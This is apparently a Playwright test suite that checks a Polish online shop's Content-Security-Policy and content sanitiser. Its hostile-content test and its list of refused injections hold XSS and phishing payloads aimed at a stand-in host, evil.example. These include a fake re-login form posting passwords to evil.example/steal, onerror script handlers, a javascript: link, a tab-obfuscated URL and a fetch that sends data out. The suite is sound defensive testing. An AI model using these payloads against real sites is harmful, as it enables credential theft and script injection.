/*
 * Runs the shop app in a browser and checks that its Content-Security-Policy lets normal use
 * through and refuses injected content. Tests that count violations begin with watchPolicy, which
 * has to be in place before the first navigation; it hands back an array that fills up while the
 * test moves through the screens. Ordinary journeys expect that array to stay empty, whereas the
 * refusal cases inject something and wait for the matching directive to turn up. Two tests use
 * withPages to rewrite the content pages on their way to the app, one with plain formatting and
 * one with hostile markup.
 */
import type { BrowserContext, Route } from '@playwright/test';
import { drawerMenu, tabs } from '../src/layout/menu.ts';
import { consent, expect, logIn, notice, open, openLogin, routePlaces, settleScreen, tabEntry, test, toStepTwo } from './fixtures.ts';

/**
 * The url is that of the top page, even when a frame inside it raised the violation.
 */
interface Violation {
  url: string;
  directive: string;
  blocked: string;
  sample: string;
}

declare global {
  interface Window {
    reportPolicyViolation(violation: Omit<Violation, 'url'>): void;
    /** Set by a hostile payload that managed to run. */
    hostileRan?: string;
  }
}

/** Every Content-Security-Policy violation of every page and frame the context opens, across reloads. */
async function watchPolicy(context: BrowserContext): Promise<Violation[]> {
  // Returned while still empty and filled later by the binding, so callers must keep this very
  // array and read it at the end.
  const violations: Violation[] = [];
  // Set on the context rather than on one page, so a window opened later, such as the payment
  // page, reports into the same array.
  await context.exposeBinding('reportPolicyViolation', ({ page }, violation: Omit<Violation, 'url'>) => {
    violations.push({ url: page.url(), ...violation });
  });
  // Runs in each new document before the document's own scripts, which is what carries the
  // listener across reloads. A document already loaded gets no listener, hence the need to call
  // watchPolicy before opening the app.
  await context.addInitScript(() => {
    document.addEventListener(
      'securitypolicyviolation',
      (event) => window.reportPolicyViolation({ directive: event.violatedDirective, blocked: event.blockedURI, sample: event.sample }),
      true,
    );
  });
  return violations;
}

/**
 * Lets the real request go through, then answers with its status and headers but an altered body.
 * The change callback edits the parsed array in place; its return value is ignored.
 */
async function withPages(route: Route, change: (pages: { slug: string; content: string }[]) => void) {
  const answer = await route.fetch();
  const pages = (await answer.json()) as { slug: string; content: string }[];
  change(pages);
  await route.fulfill({ response: answer, json: pages });
}

test.describe('the Content-Security-Policy', () => {
  test('no screen of a logged-in customer breaks it: the drawer, the tabs and every location', async ({ page, shop }) => {
    const violations = await watchPolicy(page.context());
    await logIn(page, shop, 'business');
    for (const entry of drawerMenu) {
      await open(page, shop, '/');
      await page.getByRole('button', { name: 'Menu' }).click();
      await page.locator('.app-drawer').getByText(entry.label, { exact: true }).click();
      await settleScreen(page, entry.label);
    }
    for (const tab of tabs) {
      await tabEntry(page, tab.label).click();
      await settleScreen(page, tab.label);
    }
    const places = routePlaces().filter(({ place }) => !place.startsWith('/auth/'));
    // Guards the loop below: with an empty or badly shortened list it would visit next to nothing
    // and still find no violation.
    expect(places.length).toBeGreaterThan(20);
    for (const { place } of places) {
      await open(page, shop, place);
      await settleScreen(page, place);
    }
    await open(page, shop, '/nie-ma-takiego-miejsca');
    await expect(page.getByText('Sorry, nothing here...')).toBeVisible();
    expect(violations).toEqual([]);
  });

  test('no screen open without a session breaks it', async ({ page, shop }) => {
    const violations = await watchPolicy(page.context());
    await openLogin(page, shop);
    for (const { place } of routePlaces().filter(({ anonymous }) => anonymous)) {
      await open(page, shop, place);
      await settleScreen(page, place);
    }
    expect(violations).toEqual([]);
  });

  test('dialogs, menus, expanding rows and notices keep to it', async ({ page, shop }) => {
    const violations = await watchPolicy(page.context());
    await logIn(page, shop);
    await open(page, shop, '/contact');
    await page.getByLabel('Rodzaj zgłoszenia*').click();
    await page.getByRole('option', { name: 'Reklamacja' }).click();
    await page.getByRole('link', { name: 'Regulamin', exact: true }).click();
    await expect(page.getByRole('dialog').locator('.title-box')).not.toBeEmpty();
    await page.getByRole('dialog').getByRole('button', { name: 'Wstecz' }).click();
    await page.getByRole('button', { name: 'Wyślij wiadomość' }).click();
    await expect(page.getByText('Musisz wyrazić zgodę')).toBeVisible();

    await open(page, shop, '/faq');
    await page.getByText('Jak zwrócić puste butle i transportery?').click();
    await open(page, shop, '/category/3');
    await page.getByRole('button', { name: 'Do koszyka' }).first().click();
    await expect(notice(page, 'Produkt został dodany do koszyka.')).toBeVisible();
    await tabEntry(page, 'Koszyk').click();
    await page.getByRole('button', { name: 'Usuń', exact: true }).click();
    await page.getByRole('button', { name: 'OK' }).click();
    await expect(page.getByText('Jeszcze nie dodano produktów do koszyka.')).toBeVisible();
    expect(violations).toEqual([]);
  });

  test('an order paid online keeps to it, and so does the payment page with its own policy', async ({ page, shop }) => {
    const violations = await watchPolicy(page.context());
    await toStepTwo(page, shop);
    await page.getByLabel('Wybierz adres').click();
    await page.getByRole('option', { name: 'Długa 5/3, 00-950 Warszawa' }).click();
    await page.getByRole('radio', { name: 'Płatność online' }).click();
    await expect(page.getByRole('radio', { name: 'Płatność online' })).toHaveAttribute('aria-checked', 'true');
    await consent(page);
    await page.getByRole('button', { name: 'Pokaż podsumowanie' }).click();
    await expect(page.locator('.title-box')).toHaveText('Podsumowanie');
    // Starts listening before the click, because the new window could open before a later listener
    // is attached. Awaiting it here would block, as the click that opens the window comes next.
    const opened = page.context().waitForEvent('page');
    await page.getByRole('button', { name: 'Finalizuj' }).click();

    const payment = await opened;
    const pay = payment.getByRole('button', { name: 'Zapłać' });
    // Its style sheet applies: the button wears the shop's blue, not the browser's grey.
    await expect(pay).toHaveCSS('background-color', 'rgb(13, 110, 170)');
    await pay.click();
    await expect(payment.getByText('Dziękujemy!')).toBeVisible();
    await expect(page.getByText(/^Podsumowanie zamówienia /)).toBeVisible();
    await expect(page.locator('.request-progress')).toHaveCount(0);
    expect(violations).toEqual([]);
  });

  test('the shop\'s formatting shows through it, without a single refusal', async ({ page, shop }) => {
    const violations = await watchPolicy(page.context());
    // Registered before the app starts, since the content pages are requested during the start and
    // a later route would miss them.
    await page.route(/\/api\/app\/pages\?/, (route) =>
      withPages(route, (pages) => {
        pages.find((p) => p.slug === 'polityka-prywatnosci')!.content =
          '<p style="text-align: center; color: #c00">Wyśrodkowana</p><p style="font-weight: 700; background-color: rgb(255, 240, 200)">Pogrubiona</p>';
      }),
    );
    // A cold start without a session opens the login screen; the content pages load with it.
    await openLogin(page, shop);
    await open(page, shop, '/privacy-policy');
    await expect(page.getByText('Wyśrodkowana')).toHaveCSS('text-align', 'center');
    // The browser reports computed colours in rgb form: #c00 is short for #cc0000, and hexadecimal
    // cc is 204.
    await expect(page.getByText('Wyśrodkowana')).toHaveCSS('color', 'rgb(204, 0, 0)');
    await expect(page.getByText('Pogrubiona')).toHaveCSS('font-weight', '700');
    await expect(page.getByText('Pogrubiona')).toHaveCSS('background-color', 'rgb(255, 240, 200)');
    expect(violations).toEqual([]);
  });

  test('hostile shop content takes no control of the screen', async ({ page, shop }) => {
    await page.route(/\/api\/app\/pages\?/, (route) =>
      withPages(route, (pages) => {
        // Tries to cover the screen, run a script, collect a password and lead the tab away, all
        // in one page. The address with &#x09; has a tab inside once the HTML is parsed, and URL
        // parsing drops tabs, so it still leads to https; the one starting with // takes over the
        // scheme of the page.
        pages.find((p) => p.slug === 'polityka-prywatnosci')!.content =
          '<style>header, .q-header { display: none !important } body { background: red }</style>' +
          '<div style="position: fixed; inset: 0; z-index: 9999; background: white">Sesja wygasła</div>' +
          '<div class="fixed-full z-max bg-white">Zaloguj ponownie</div>' +
          '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Zaloguj</button></form>' +
          '<dialog open>Wygrałeś!</dialog><div popover="manual" id="promo">Promocja</div>' +
          '<img src="https://evil.example/a.png" onerror="window.hostileRan = \'img\'">' +
          '<a id="away" href="ht&#x09;tps://evil.example" target="_self">Strona</a>' +
          '<img src="https://evil.example/m.png" usemap="#m"><map name="m"><area id="area" href="//evil.example" target="_top" shape="rect" coords="0,0,9,9"></map>' +
          '<p>Treść</p>';
      }),
    );
    // A cold start without a session opens the login screen; the content pages load with it.
    await openLogin(page, shop);
    await open(page, shop, '/privacy-policy');
    const body = page.locator('.content-page__body');
    // The harmless paragraph has to appear first: the checks for absent elements below would also
    // pass on a body that had not rendered yet.
    await expect(body.getByText('Treść')).toBeVisible();
    await expect(page.locator('.q-header')).toBeVisible();
    await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
    // The text may stay, but not its placement: static means that neither the inline style nor the
    // class names lift it out of the page flow.
    await expect(body.getByText('Sesja wygasła')).toHaveCSS('position', 'static');
    await expect(body.getByText('Zaloguj ponownie')).toHaveCSS('position', 'static');
    await expect(body.locator('style, form, input, button, dialog, [popover], [class]')).toHaveCount(0);
    // The markup asked for _self here and _top on the map area; both must end up as _blank, so
    // following them leaves the app's own tab where it is.
    await expect(body.locator('#away')).toHaveAttribute('target', '_blank');
    await expect(body.locator('#area')).toHaveAttribute('target', '_blank');
    expect(await page.evaluate(() => window.hostileRan)).toBeUndefined();
  });

  // What the sanitiser keeps out, injected past it into the served app: the policy refuses each.
  const refused: { what: string; directive: string; inject: () => void; ran?: () => unknown }[] = [
    {
      what: 'an inline script',
      directive: 'script-src-elem',
      // Playwright passes this function to the page as source text, so it can use page globals and
      // its own locals but nothing from the test. The script is built with createElement because
      // one inserted through insertAdjacentHTML would not run even without a policy.
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.hostileRan = "script"';
        document.body.append(script);
      },
    },
    {
      what: 'a script from another site',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.src = 'https://evil.example/x.js';
        document.body.append(script);
      },
    },
    {
      what: 'an event handler in markup',
      directive: 'script-src-attr',
      // An empty data: address is not a picture, so loading fails and a permitted handler would
      // set hostileRan to 'handler'.
      inject: () => document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.hostileRan = \'handler\'">'),
    },
    {
      what: 'a javascript: link',
      directive: 'script-src-elem',
      // Inserting the link is not enough: a javascript: address is checked when it is followed,
      // hence the click.
      inject: () => {
        document.body.insertAdjacentHTML('beforeend', '<a id="hostile" href="javascript:window.hostileRan = \'link\'">x</a>');
        document.getElementById('hostile')!.click();
      },
    },
    {
      what: 'a style sheet that hides the screen',
      directive: 'style-src-elem',
      inject: () => {
        const style = document.createElement('style');
        style.textContent = 'main { display: none !important }';
        document.head.append(style);
      },
      // A style sheet leaves hostileRan alone, so its effect is read from the computed style
      // instead.
      ran: () => getComputedStyle(document.querySelector('main')!).display === 'none',
    },
    {
      what: 'a style sheet from another site',
      directive: 'style-src-elem',
      inject: () => document.head.insertAdjacentHTML('beforeend', '<link rel="stylesheet" href="https://evil.example/x.css">'),
    },
    {
      what: 'a layer over the screen in markup',
      directive: 'style-src-attr',
      // Has to go in as markup: the policy checks style attributes that are parsed, whereas
      // setting element.style from a script is let through.
      inject: () => document.body.insertAdjacentHTML('beforeend', '<div id="hostile" style="position: fixed; inset: 0">x</div>'),
      ran: () => getComputedStyle(document.getElementById('hostile')!).position === 'fixed',
    },
    {
      what: 'a form posting elsewhere',
      directive: 'form-action',
      inject: () => {
        document.body.insertAdjacentHTML('beforeend', '<form id="hostile" action="https://evil.example/steal" method="post"><input name="p" value="x"></form>');
        (document.getElementById('hostile') as HTMLFormElement).submit();
      },
    },
    {
      what: 'a plug-in object',
      directive: 'object-src',
      inject: () => document.body.insertAdjacentHTML('beforeend', '<object data="https://evil.example/x.swf"></object>'),
    },
    {
      what: 'a frame of another site',
      directive: 'frame-src',
      inject: () => document.body.insertAdjacentHTML('beforeend', '<iframe src="https://evil.example/"></iframe>'),
    },
    {
      what: 'a base address',
      directive: 'base-uri',
      // Goes in at the start of the head because the first base element with an href is the one
      // that counts.
      inject: () => document.head.insertAdjacentHTML('afterbegin', '<base href="https://evil.example/">'),
      ran: () => document.baseURI.startsWith('https://evil.example'),
    },
    {
      what: 'a connection to another server',
      directive: 'connect-src',
      // A refused fetch rejects; catch keeps that from surfacing as an unhandled rejection, and
      // void keeps page.evaluate from waiting for the request.
      inject: () => void fetch('https://evil.example/steal', { method: 'POST', body: 'x' }).catch(() => undefined),
    },
    {
      what: 'a picture over plain http',
      directive: 'img-src',
      inject: () => document.body.insertAdjacentHTML('beforeend', '<img src="http://evil.example/p.gif">'),
    },
  ];
  for (const { what, directive, inject, ran } of refused) {
    test(`refuses ${what}`, async ({ page, shop }) => {
      const violations = await watchPolicy(page.context());
      await openLogin(page, shop);
      const before = page.url();
      await page.evaluate(inject);
      // Polled because reports reach the test asynchronously. Looks for the directive among the
      // reports instead of demanding an exact list, so additional reports do not fail the case.
      await expect.poll(() => violations.map((v) => v.directive)).toContain(directive);
      expect(await page.evaluate(() => window.hostileRan)).toBeUndefined();
      if (ran) expect(await page.evaluate(ran)).toBe(false);
      // The app is still there (a locator would wait for the refused form's navigation, which never ends).
      expect(page.url()).toBe(before);
      expect(await page.evaluate(() => document.querySelector('#app main button') !== null)).toBe(true);
    });
  }

  test('no other site can frame the app', async ({ page, shop }) => {
    await page.setContent(`<iframe src="${shop.url}/#/auth/login"></iframe>`);
    // The browser shows its own error page in the frame instead of the app.
    await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
    // Checked after the frame has settled on the error page; before that, a count of zero would
    // prove nothing.
    await expect(page.frameLocator('iframe').getByRole('button', { name: 'Zaloguj' })).toHaveCount(0);
  });
});
